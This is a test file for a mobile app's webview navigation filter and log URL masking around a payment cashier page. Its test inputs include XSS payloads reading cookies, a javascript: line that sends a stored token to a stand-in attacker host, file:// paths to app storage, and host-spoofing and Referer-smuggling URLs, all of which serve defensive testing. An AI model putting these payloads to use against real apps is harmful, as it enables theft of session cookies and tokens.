import { describe, expect, it } from 'vitest';
import { maskedUrl, navigationOutcome } from './navigation_filter';

const CASHIER = 'wx.tenpay.com';

const REFERER = 'Referer=https%3A%2F%2Fshop.example.com%2Forder%2F7';
const LAUNCH = { kind: 'launch' } as const;
const ALLOW = { kind: 'allow' } as const;
const BLOCK = { kind: 'block' } as const;

// Every scheme a page may lead to, and what the view does with it.
it.each<[string, ReturnType<typeof navigationOutcome>]>([
  // Handed to the system: the apps' own addresses, by the start of the text.
  ['weixin://wap/pay?prepayid=wx201410272009395522657a690389285100&package=1', LAUNCH],
  ['wtloginmqq://ptlogin/qlogin?p=1', LAUNCH],
  ['alipays://platformapi/startApp?appId=20000067', LAUNCH],
  ['jsmcc://open', LAUNCH],
  ['baidumap://map/direction', LAUNCH],
  ['dianping://shopinfo?id=1', LAUNCH],
  // Loaded: http, https and the blank page.
  ['https://www.example.com/terms.html', ALLOW],
  ['http://127.0.0.1:8701/docs/privacy-policy.html', ALLOW],
  ['HTTPS://WWW.EXAMPLE.COM/terms.html', ALLOW],
  ['https://m.baidu.com/s?word=x', ALLOW],
  ['about:blank', ALLOW],
  // Blocked: every other scheme, and what is no address at all.
  ['WEIXIN://wap/pay?x', BLOCK],
  ['javascript:alert(document.cookie)', BLOCK],
  ['JavaScript:void(0)', BLOCK],
  [' javascript:alert(1)', BLOCK],
  ['data:text/html,<script>alert(1)</script>', BLOCK],
  ['file:///data/data/com.tarnvik.velmora/shared_prefs/CapacitorStorage.xml', BLOCK],
  ['content://com.android.contacts/contacts', BLOCK],
  ['intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end', BLOCK],
  ['blob:https://localhost/0b5d6a3e-6f5c-4a39-9e0c-2b3f3f1a7f10', BLOCK],
  ['about:srcdoc', BLOCK],
  ['mailto:service@example.com', BLOCK],
  ['tel:10086', BLOCK],
  ['ftp://files.example.com/a.apk', BLOCK],
  ['terms.html', BLOCK],
  ['', BLOCK],
  // The cashier: its exact host name, over https.
  [`https://${CASHIER}/cgi-bin/mmpayweb-bin/checkmweb?prepay_id=1&package=2&${REFERER}`, { kind: 'reload', referer: 'https://shop.example.com' }],
  [`https://${CASHIER.toUpperCase()}:443/checkmweb?prepay_id=1&${REFERER}`, { kind: 'reload', referer: 'https://shop.example.com' }],
  [`https://${CASHIER}/cgi-bin/mmpayweb-bin/checkmweb?prepay_id=1&package=2`, ALLOW],
  [`https://${CASHIER}/checkmweb?a=1&Referer=https%3A%2F%2Fshop.example.cn%2F`, { kind: 'reload', referer: 'https://shop.example.cn' }],
  [`https://${CASHIER}/checkmweb?Referer=https%3A%2F%2Fu%3Ap%40shop.example.com%3A8443%2Fo%3Fq%3D1%23f&a=1`, { kind: 'reload', referer: 'https://shop.example.com:8443' }],
  [`https://${CASHIER}/checkmweb?${REFERER}&Referer=https%3A%2F%2Fattacker.com`, { kind: 'reload', referer: 'https://shop.example.com' }],
  // The Referer: the query parameter of that name only, an https address only; else none at all.
  [`https://${CASHIER}/checkmweb?prepay_id=1#&Referer=https://attacker.com`, ALLOW],
  [`https://${CASHIER}/checkmweb?prepay_id=1&x=1%26Referer%3Dhttps%3A%2F%2Fattacker.com`, ALLOW],
  [`https://${CASHIER}/checkmweb?prepay_id=1&noReferer=https%3A%2F%2Fattacker.com`, ALLOW],
  [`https://${CASHIER}/checkmweb?prepay_id=1&referer=https%3A%2F%2Fattacker.com`, ALLOW],
  [`https://${CASHIER}/checkmweb?a=1&Referer=http%3A%2F%2Fshop.example.com`, ALLOW],
  [`https://${CASHIER}/checkmweb?a=1&Referer=javascript%3Aalert(1)%2F%2F.com`, ALLOW],
  [`https://${CASHIER}/checkmweb?a=1&Referer=shop.example.com`, ALLOW],
  [`https://${CASHIER}/checkmweb?a=1&Referer=`, ALLOW],
  // Only the cashier's exact host name: not one that ends with it, nor one under it.
  [`https://evil${CASHIER}/checkmweb?a=1&${REFERER}`, ALLOW],
  [`https://evil-${CASHIER}/checkmweb?a=1&${REFERER}`, ALLOW],
  [`https://pay.${CASHIER}/checkmweb?a=1&${REFERER}`, ALLOW],
  [`https://${CASHIER}.evil.test/checkmweb?a=1&${REFERER}`, ALLOW],
  [`https://${CASHIER}@evil.test/checkmweb?a=1&${REFERER}`, ALLOW],
  [`https://evil.test/${CASHIER}/checkmweb?a=1&${REFERER}`, ALLOW],
  [`http://${CASHIER}/checkmweb?a=1&${REFERER}`, ALLOW],
])('%s', (url, expected) => {
  expect(navigationOutcome(url, CASHIER)).toEqual(expected);
});

describe('the address written to the log', () => {
  it.each([
    ['weixin://wap/pay?prepayid=wx201410272009395522657a690389285100&package=1&sign=C380BEC2', 'weixin://wap/pay?prepayid=******&package=******&sign=******'],
    ['https://shop.example.com/order/7?token=eyJhbGciOi&empty=', 'https://shop.example.com/order/7?token=******&empty=******'],
    ['https://user:secret@shop.example.com:8443/a/b?x=1#access_token=abc', 'https://shop.example.com:8443/a/b?x=******'],
    ['https://shop.example.com/callback?9f86d081884c7d65&a=1&&', 'https://shop.example.com/callback?******&a=******&&'],
    ['https://www.example.com/terms.html', 'https://www.example.com/terms.html'],
    ['baidumap://map/direction?origin=latlng:34.26,108.95|name:家', 'baidumap://map/direction?origin=******'],
    ['javascript:fetch("https://evil.test/?t="+localStorage.token)', 'javascript:******'],
    ['data:text/html;base64,PHNjcmlwdD4=', 'data:******'],
    ['about:blank', 'about:blank'],
    ['intent://scan/#Intent;scheme=zxing;end', 'intent://scan/'],
    // Control characters and white space, which the view drops, hide no scheme from the log.
    [' javascript:alert(document.cookie)', 'javascript:******'],
    ['\tjava\nscript:alert(document.cookie)', 'javascript:******'],
    ['\u0000 data:text/html,<script>alert(1)</script>', 'data:******'],
    ['https://shop.example.com/a\r\nforged line', 'https://shop.example.com/aforgedline'],
  ])('%s', (url, logged) => {
    expect(maskedUrl(url)).toBe(logged);
  });
});
